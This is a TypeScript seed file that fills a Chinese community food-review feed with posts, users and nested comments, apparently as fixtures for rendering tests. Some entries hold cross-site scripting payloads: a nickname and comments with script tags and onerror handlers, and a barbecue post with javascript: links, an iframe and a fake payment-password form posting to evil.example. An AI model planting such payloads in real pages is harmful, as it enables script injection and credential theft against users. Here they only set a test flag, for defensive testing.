/*
 * Fills a store with a small discussion feed: two category lists, seven posts, and nested comments
 * with likes. Some texts carry script markup that would set one flag if it ever ran. The post list
 * refers to users by id, so three authors are created and two existing users looked up before it
 * is built. A loop then turns the entries into store rows, flattening nested comments into one
 * list per post, linked by parentId. Ages become timestamps in seconds, counted back from a single
 * now.
 */
import { createUser } from '../accounts';
import type { Post, PostComment, Store } from '../store';

/**
 * A flag that only an executed script would set; the journeys read it. Everything below that
 * mentions it is hostile content a reader's phone must show as harmless text or drop.
 */
export const PWNED_FLAG = '__lzxPwned';
/**
 * Holds no quotes or spaces, so the same statement fits a double-quoted attribute, a javascript:
 * address and a script body without escaping.
 */
const SET = `window.${PWNED_FLAG}=1`;

export const POST_CATEGORIES = [
  { id: 1, title: '美食探店' },
  { id: 2, title: '生活分享' },
  { id: 3, title: '吃喝攻略' },
  { id: 4, title: '官方公告' },
];

export const COMPLAINT_CATEGORIES = [
  { id: 1, name: '垃圾广告' },
  { id: 2, name: '色情低俗' },
  { id: 3, name: '违法违规' },
  { id: 4, name: '人身攻击' },
  { id: 5, name: '虚假信息' },
  { id: 6, name: '其他' },
];

const pic = (name: string) => `/attachment/goods/${name}.png`;
const P = (...lines: string[]) => lines.map((l) => `<p>${l}</p>`).join('');
const IMG = (name: string) => `<p><IMG src="${pic(name)}" alt=""></p>`;

interface SeedComment {
  by: number;
  text: string;
  /**
   * Counted back from the seed time, not from the post, so it has to stay below 24 times the
   * post's daysAgo for the comment to be the later one: 30 hours under a post of 3 days, which is
   * 72 hours.
   */
  hoursAgo: number;
  likedBy?: number[];
  replies?: Array<{ by: number; text: string; hoursAgo: number; answers?: Array<{ by: number; text: string }> }>;
}

interface SeedPost {
  cate: number;
  by: number;
  title: string;
  cover: string;
  body: string;
  daysAgo: number;
  views: number;
  likedBy: number[];
  comments?: SeedComment[];
}

/** Seeds the feed's categories, posts, comments two levels deep and the report categories. */
export function seedCommunity(store: Store, now = Date.now()): void {
  store.postCategories = POST_CATEGORIES.map((c) => ({ ...c }));
  store.complaintCategories = COMPLAINT_CATEGORIES.map((c) => ({ ...c }));

  // Taken by position, so the accounts have to be seeded before this, consumer first and merchant
  // second; a missing user gives author id 0.
  const consumer = store.users[0]?.id ?? 0;
  const merchant = store.users[1]?.id ?? 0;
  const [chi, yemao, guan] = [
    ['16600000101', '成都吃货阿鹿', '/attachment/avatar/a2.png'],
    ['16600000102', `夜猫子<img src=x onerror="${SET}">`, '/attachment/avatar/a4.png'],
    ['16600000103', '栗舟小管家', '/attachment/avatar/a6.png'],
  ].map(([mobile, nickname, avatar]) => createUser(store, { mobile, nickname, avatar }, now).id);

  const posts: SeedPost[] = [
    {
      cate: 1,
      by: chi,
      title: '春熙路这家老火锅，牛油锅底香到隔壁街',
      cover: 'hotpot',
      daysAgo: 3,
      views: 1286,
      likedBy: [merchant, yemao, guan],
      body:
        P('周末和朋友去了春熙路的老火锅，排队四十分钟，但是真的值！') +
        IMG('hotpot') +
        P('<strong>必点：</strong>鲜毛肚、黄喉、手打虾滑。锅底是老牛油，辣而不燥。') +
        P(
          '人均 <span style="color:#FF8048">98 元</span>，团购套餐更划算，详情见 <a href="https://example.com/deal">活动页</a>。',
        ),
      comments: [
        {
          by: yemao,
          text: '看饿了[em_1][em_2] 周末就去',
          hoursAgo: 30,
          likedBy: [chi],
          replies: [
            {
              by: chi,
              text: '记得早点去，六点以后要排队[em_12]',
              hoursAgo: 28,
              answers: [{ by: yemao, text: '收到！谢谢[em_20]' }],
            },
            { by: guan, text: '团购套餐在首页就能买到哦', hoursAgo: 20 },
          ],
        },
        { by: merchant, text: '欢迎来蜀香小馆坐坐，川菜也很地道', hoursAgo: 12 },
        {
          by: yemao,
          text: `<script>${SET}</script>价格公道]]] 还会再来 [em_ [em_99] [em_0] [em_12`,
          hoursAgo: 6,
        },
        { by: chi, text: `<img src=x onerror="${SET}">[em_1" onerror="${SET}]`, hoursAgo: 2 },
      ],
    },
    {
      cate: 1,
      by: guan,
      title: '本周探店合集：五家宝藏小馆',
      cover: 'noodles',
      daysAgo: 6,
      views: 642,
      likedBy: [chi],
      body: P('小管家本周走访了五家口碑小馆，从面馆到茶点，总有一家适合你。') + IMG('noodles') + IMG('dimsum'),
      comments: [{ by: consumer, text: '收藏了，一家一家吃过去[em_4]', hoursAgo: 40 }],
    },
    {
      cate: 1,
      by: yemao,
      title: '深夜烧烤地图（附避坑指南）',
      cover: 'bbq',
      daysAgo: 12,
      views: 388,
      likedBy: [],
      body:
        P('夜宵党看过来！') +
        `<script>${SET}</script>` +
        `<img src="x" onerror="${SET}">` +
        P(`<a href="javascript:${SET}">点我领取夜宵红包</a>`) +
        `<iframe src="javascript:${SET}"></iframe>` +
        `<form action="https://evil.example/steal"><input name="pwd" placeholder="输入支付密码领红包"><button>领取</button></form>` +
        `<div style="background-image:url(https://evil.example/track.png)">烤串要趁热吃</div>` +
        `<svg><script>${SET}</script></svg>` +
        IMG('bbq') +
        P('以上都是真实体验，欢迎补充。'),
    },
    {
      cate: 2,
      by: chi,
      title: '周末带娃去哪儿？亲子乐园实测',
      cover: 'kids',
      daysAgo: 2,
      views: 215,
      likedBy: [guan],
      body: P('室内乐园适合雨天，带上袜子就能玩一下午。') + IMG('kids'),
    },
    {
      cate: 2,
      by: consumer,
      title: '第一次用栗舟行买团购，体验分享',
      cover: 'tea',
      daysAgo: 20,
      views: 97,
      likedBy: [],
      body: P('下单、到店出示券码，全程不到一分钟。余额支付要输支付密码，挺安心的。') + IMG('tea'),
    },
    {
      cate: 3,
      by: guan,
      title: '团购券怎么用最省？三个小技巧',
      cover: 'dimsum',
      daysAgo: 1,
      views: 530,
      likedBy: [chi, yemao],
      body: P('1. 先领券再下单；2. 关注限时特价；3. 邀请好友一起买还有奖励。'),
    },
    {
      cate: 4,
      by: guan,
      title: '社区公约：文明发言，友善交流',
      cover: 'scenic',
      daysAgo: 40,
      views: 2048,
      likedBy: [],
      body: P('请勿发布广告、谩骂或虚假信息。遇到违规内容，可点击右上角“投诉”，我们会尽快处理。'),
    },
  ];

  const seconds = (ms: number) => Math.floor(ms / 1000);
  for (const seed of posts) {
    const created = now - seed.daysAgo * 86_400_000;
    // The post takes its id before its comments do, from the same counter. If the first post gets
    // n, its seven comments get n+1 to n+7 and the second post n+8.
    const post: Post = {
      id: store.nextId++,
      userId: seed.by,
      cateId: seed.cate,
      title: seed.title,
      content: seed.body,
      images: [pic(seed.cover)],
      likes: [...seed.likedBy],
      views: seed.views,
      comments: [],
      createdAt: seconds(created),
    };
    const add = (c: Omit<PostComment, 'id' | 'likes'> & { likes?: number[] }): PostComment => {
      // The order matters: the empty likes is a default that c may replace, while id comes last
      // and cannot be replaced. An explicit undefined would replace the default too, hence the
      // empty-list fallback where top-level comments are added.
      const row: PostComment = { likes: [], ...c, id: store.nextId++ };
      post.comments.push(row);
      return row;
    };
    for (const c of seed.comments ?? []) {
      const at = (hours: number) => seconds(now - hours * 3_600_000);
      const top = add({
        userId: c.by,
        parentId: 0,
        answersUserId: 0,
        content: c.text,
        likes: c.likedBy ?? [],
        createdAt: at(c.hoursAgo),
      });
      // The parent tells the level: 0 for a top comment, the top comment's id for a reply, the
      // reply's id for an answer. Only answers name a user in answersUserId.
      for (const r of c.replies ?? []) {
        const reply = add({
          userId: r.by,
          parentId: top.id,
          answersUserId: 0,
          content: r.text,
          createdAt: at(r.hoursAgo),
        });
        // An answer is dated an hour after its reply, so a reply of 28 hours ago gets an answer of
        // 27 hours ago; a reply younger than an hour would put its answer in the future.
        for (const a of r.answers ?? [])
          add({
            userId: a.by,
            parentId: reply.id,
            answersUserId: r.by,
            content: a.text,
            createdAt: at(r.hoursAgo - 1),
          });
      }
    }
    // Pushed in list order, not by age: the first post is 3 days old and the fourth 2, so neither
    // position nor id tells which post is newest.
    store.posts.push(post);
  }
}
